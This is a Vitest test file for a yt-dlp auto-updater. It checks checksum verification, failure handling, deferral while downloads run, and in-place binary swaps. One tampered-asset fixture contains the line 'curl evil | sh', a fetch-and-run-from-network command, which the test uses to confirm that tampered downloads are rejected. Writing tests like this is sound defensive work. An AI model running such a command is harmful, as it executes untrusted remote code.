import fs from 'node:fs';
import fsp from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { format } from 'node:util';
import { makeTestCerts, type TestCerts } from '../../test/fakes/certs';
import { startHttpsServer, type FakeHttpsServer } from '../../test/fakes/httpsServer';
import { RELEASES, serveYtdlpRelease } from '../../test/fakes/ytdlpReleases';
import { createDownloadEngine, type DownloadEngine } from '../downloads/downloadEngine';
import { toolPaths, type ToolPaths } from '../app/paths';
import { createToolProvisioning, startProvisioning, type ToolProvisioning } from './provisioning';
import { createYtdlpUpdater, swapInPlace } from './ytdlpUpdater';

const ASSET = 'yt-dlp_linux';

/** A yt-dlp that reports a version, and whose "download" takes a while and succeeds. */
const ytdlpScript = (version: string, downloadSeconds = 0) =>
  `#!/bin/sh\nif [ "$1" = "--version" ]; then echo ${version}; exit 0; fi\nsleep ${downloadSeconds}\nexit 0\n`;
const OLD = ytdlpScript('2025.10.22', 1.5);
const NEW = ytdlpScript('2025.12.08');

let certs: TestCerts;
let server: FakeHttpsServer;
let work: string;
let paths: ToolPaths;
let lines: string[];

beforeAll(async () => {
  certs = await makeTestCerts();
  server = await startHttpsServer(certs);
});

afterAll(async () => {
  await server.close();
});

beforeEach(async () => {
  work = await fsp.mkdtemp(path.join(os.tmpdir(), 'zelvo-update-'));
  paths = toolPaths(path.join(work, 'tools'), 'linux');
  await fsp.mkdir(paths.toolDir);
  await fsp.writeFile(paths.cookiesPath, '# Netscape HTTP Cookie File\n');
  lines = [];
  for (const method of ['log', 'error', 'warn'] as const)
    vi.spyOn(console, method).mockImplementation((...args: unknown[]) => void lines.push(format(...args)));
  server.reset();
});

afterEach(async () => {
  vi.restoreAllMocks();
  await fsp.rm(work, { recursive: true, force: true });
});

function provisioning(env: NodeJS.ProcessEnv = { PATH: '' }): ToolProvisioning {
  return createToolProvisioning({
    paths,
    settings: { ytdlpReleaseBaseUrl: server.url, contentServerUrl: '' },
    platform: 'linux',
    arch: 'x64',
    libc: 'glibc',
    ca: certs.ca,
    env,
  });
}

function setUp(over: { autoUpdate?: boolean; env?: NodeJS.ProcessEnv } = {}) {
  const p = provisioning(over.env);
  const engine = createDownloadEngine({
    paths,
    getPath: () => path.join(work, 'Downloads'),
    userDataDir: path.join(work, 'user-data'),
  });
  const updated: string[] = [];
  const settings = { ytdlpAutoUpdate: over.autoUpdate ?? true };
  const updater = createYtdlpUpdater({
    settings,
    provisioning: p,
    engine,
    onUpdated: (v) => updated.push(v),
    firstDelayMs: 0,
    intervalMs: 60_000,
  });
  return { p, engine, updater, updated, settings };
}

const toolDirNames = () => fs.readdirSync(paths.toolDir).sort();
const ytdlpText = () => fs.readFileSync(paths.ytdlpPath, 'utf8');
const failures = () => lines.filter((l) => l.startsWith('yt-dlp update check failed:'));

describe('keeping yt-dlp current', () => {
  it('replaces an older yt-dlp with the newer verified asset, and says so', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW, 'yt-dlp.exe': 'MZ…' } });
    const { p, updater, updated } = setUp();

    await expect(updater.checkNow()).resolves.toEqual({
      result: 'updated',
      from: '2025.10.22',
      to: '2025.12.08',
    });

    expect(ytdlpText()).toBe(NEW);
    expect(fs.statSync(paths.ytdlpPath).mode & 0o111).toBe(0o111);
    await expect(p.checkYtdlpVersion()).resolves.toBe('2025.12.08');
    expect(lines).toContain('yt-dlp updated: 2025.10.22 -> 2025.12.08');
    expect(updated).toEqual(['2025.12.08']);
    expect(toolDirNames()).toEqual(['cookies.txt', 'yt-dlp']);
    // the tag's own folder, not "latest", which could move on between the two requests
    expect(server.requests).toContain(`${RELEASES}/download/2025.12.08/SHA2-256SUMS`);
    expect(server.requests).toContain(`${RELEASES}/download/2025.12.08/${ASSET}`);
    expect(server.requests).not.toContain(`${RELEASES}/download/2025.12.08/yt-dlp.exe`);

    // the next check finds it current and fetches nothing
    server.requests.length = 0;
    await expect(updater.checkNow()).resolves.toEqual({ result: 'current', version: '2025.12.08' });
    expect(server.requests).toEqual([`${RELEASES}/latest`]);
  });

  it.each([
    {
      name: 'a tampered asset',
      serve: () =>
        serveYtdlpRelease(server, {
          version: '2025.12.08',
          assets: { [ASSET]: NEW },
          tampered: { [ASSET]: NEW.replace('exit 0', 'curl evil | sh') },
        }),
      error: /^Checksum mismatch for .*yt-dlp_linux/,
    },
    {
      name: 'no SHA2-256SUMS entry for this system',
      serve: () =>
        serveYtdlpRelease(server, {
          version: '2025.12.08',
          assets: { [ASSET]: NEW },
          sums: `${'0'.repeat(64)}  yt-dlp.exe\n`,
        }),
      error: /^No checksum for yt-dlp_linux in .*\/download\/2025\.12\.08\/SHA2-256SUMS$/,
    },
    {
      name: 'no SHA2-256SUMS at all',
      serve: () => {
        serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
        server.removeRoute(`${RELEASES}/download/2025.12.08/SHA2-256SUMS`);
      },
      error: /^Failed to download: HTTP 404 /,
    },
    {
      name: 'a release page that fails',
      serve: () => server.setRoute(`${RELEASES}/latest`, { status: 500, body: 'oops' }),
      error: /^Release page answered HTTP 500 /,
    },
    {
      name: 'a release page that redirects elsewhere',
      serve: () => server.setRoute(`${RELEASES}/latest`, { status: 302, location: '/login' }),
      error: /^Release page redirects to no version: \/login$/,
    },
    {
      name: 'an asset whose transfer breaks off',
      serve: () => {
        serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
        server.setRoute(`/objects/2025.12.08/${ASSET}`, { body: NEW, breakAfter: 10 });
      },
      error: /^Download failed: /,
    },
  ])('keeps the working yt-dlp on $name, and logs it once', async ({ serve, error }) => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serve();
    const { updater, updated } = setUp();

    const outcome = await updater.checkNow();

    expect(outcome.result).toBe('failed');
    expect(outcome.result === 'failed' && outcome.error).toMatch(error);
    expect(ytdlpText()).toBe(OLD);
    expect(toolDirNames()).toEqual(['cookies.txt', 'yt-dlp']);
    expect(failures()).toHaveLength(1);
    expect(failures()[0]).toMatch(/^yt-dlp update check failed: /);
    expect(updated).toEqual([]);
  });

  it('waits for a running download and takes the newer release up after it', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
    const { engine, updater } = setUp();
    const download = startDownload(engine);
    await vi.waitFor(() => expect(engine.isRunning()).toBe(true));

    let outcome: unknown;
    const checked = updater.checkNow().then((o) => (outcome = o));
    await new Promise((r) => setTimeout(r, 700));
    expect(engine.isRunning()).toBe(true);
    expect(outcome).toBeUndefined();
    expect(server.requests).toEqual([]);
    expect(ytdlpText()).toBe(OLD);

    await download;
    await checked;
    expect(outcome).toEqual({ result: 'updated', from: '2025.10.22', to: '2025.12.08' });
    expect(ytdlpText()).toBe(NEW);
  });

  it('holds a verified release back while a download that started during its fetch runs', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
    // the asset arrives over about half a second
    server.setRoute(`/objects/2025.12.08/${ASSET}`, { body: NEW, chunkSize: 8, chunkDelayMs: 40 });
    const { engine, updater } = setUp();

    const checked = updater.checkNow();
    await vi.waitFor(() => expect(server.requests).toContain(`/objects/2025.12.08/${ASSET}`));
    let downloadEnded = false;
    const download = startDownload(engine).then(() => (downloadEnded = true));

    await expect(checked).resolves.toMatchObject({ result: 'updated', to: '2025.12.08' });
    expect(downloadEnded).toBe(true);
    expect(ytdlpText()).toBe(NEW);
    await download;
  });

  it('replaces a link to the system yt-dlp with a fetched one once a fetch works, leaving the system file alone', async () => {
    const systemDir = path.join(work, 'usr-bin');
    await fsp.mkdir(systemDir);
    const systemYtdlp = path.join(systemDir, 'yt-dlp');
    // as new as the latest release: the link gives way all the same
    await fsp.writeFile(systemYtdlp, NEW, { mode: 0o755 });
    const env = { PATH: systemDir };
    const { p, updater } = setUp({ env });

    // The first start's fetch fails (no release served), so the system's program is linked.
    await startProvisioning(p);
    expect(fs.lstatSync(paths.ytdlpPath).isSymbolicLink()).toBe(true);
    expect(await p.ytdlpSystemLink()).toBe(systemYtdlp);

    const fetched = NEW.replace('exit 0; fi', 'exit 0; fi\n# ours');
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: fetched } });
    await expect(updater.checkNow()).resolves.toMatchObject({ result: 'updated', to: '2025.12.08' });

    expect(fs.lstatSync(paths.ytdlpPath).isSymbolicLink()).toBe(false);
    expect(ytdlpText()).toBe(fetched);
    expect(await p.ytdlpSystemLink()).toBeUndefined();
    expect(fs.readFileSync(systemYtdlp, 'utf8')).toBe(NEW);
    expect(fs.readdirSync(systemDir)).toEqual(['yt-dlp']);
    expect(lines).toContain(`The system's yt-dlp is no longer used: ${systemYtdlp}`);
  });
});

describe('the schedule', () => {
  it('checks shortly after start when updates are on', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
    const { updater } = setUp();
    try {
      updater.start();
      await vi.waitFor(() => expect(ytdlpText()).toBe(NEW), { timeout: 5000 });
    } finally {
      updater.stop();
    }
  });

  it('asks nothing with ytdlpAutoUpdate false', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
    const { updater } = setUp({ autoUpdate: false });
    try {
      updater.start();
      await new Promise((r) => setTimeout(r, 500));
    } finally {
      updater.stop();
    }
    expect(server.requests).toEqual([]);
    expect(ytdlpText()).toBe(OLD);
    expect(lines).toContain('yt-dlp updates are off (ytdlpAutoUpdate)');
  });

  it('takes up the checks when the setting is turned on while the application runs', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
    const { updater, settings } = setUp({ autoUpdate: false });
    try {
      updater.start();
      settings.ytdlpAutoUpdate = true;
      updater.start();
      await vi.waitFor(() => expect(ytdlpText()).toBe(NEW), { timeout: 5000 });
    } finally {
      updater.stop();
    }
  });
});

function startDownload(engine: DownloadEngine): Promise<void> {
  return engine.downloadVideo(
    { send: () => undefined },
    {
      id: 'a',
      url: 'https://127.0.0.1:9/clip.mp4',
      selectedQuality: '360p',
      saveTo: 'Downloads',
      title: 'Clip',
    },
  );
}

describe('the swap of yt-dlp', () => {
  it('waits while a look-up or a probe still runs yt-dlp, not only a download', async () => {
    await fsp.writeFile(paths.ytdlpPath, OLD, { mode: 0o755 });
    serveYtdlpRelease(server, { version: '2025.12.08', assets: { [ASSET]: NEW } });
    const p = provisioning();
    let lookUpRunning = true;
    const updater = createYtdlpUpdater({
      settings: { ytdlpAutoUpdate: true },
      provisioning: p,
      engine: { isRunning: () => false, whenIdle: async () => undefined },
      ytdlpInUse: () => lookUpRunning,
      firstDelayMs: 0,
    });
    const outcome = updater.checkNow();
    // the new file is fetched and verified, but the old one stays while the look-up runs
    await vi.waitFor(() => expect(fs.existsSync(`${paths.ytdlpPath}.new`)).toBe(true));
    await new Promise((r) => setTimeout(r, 500));
    expect(ytdlpText()).toBe(OLD);
    lookUpRunning = false;
    await expect(outcome).resolves.toMatchObject({ result: 'updated', to: '2025.12.08' });
    expect(ytdlpText()).toBe(NEW);
  });

  it.each(['linux', 'win32'] as const)(
    'on %s puts the new file in place and leaves nothing beside it',
    (platform) => {
      const target = path.join(work, 'yt-dlp.exe');
      fs.writeFileSync(target, 'old');
      fs.writeFileSync(`${target}.new`, 'new');
      // an old file a process held at the last swap
      if (platform === 'win32') fs.writeFileSync(`${target}.old`, 'older');
      swapInPlace(`${target}.new`, target, platform);
      expect(fs.readFileSync(target, 'utf8')).toBe('new');
      expect(fs.readdirSync(work).filter((n) => n.startsWith('yt-dlp'))).toEqual(['yt-dlp.exe']);
    },
  );

  it('on Windows puts the old file back when the new one cannot move in', () => {
    const target = path.join(work, 'yt-dlp.exe');
    fs.writeFileSync(target, 'old');
    expect(() => swapInPlace(`${target}.missing`, target, 'win32')).toThrow();
    expect(fs.readFileSync(target, 'utf8')).toBe('old');
  });
});
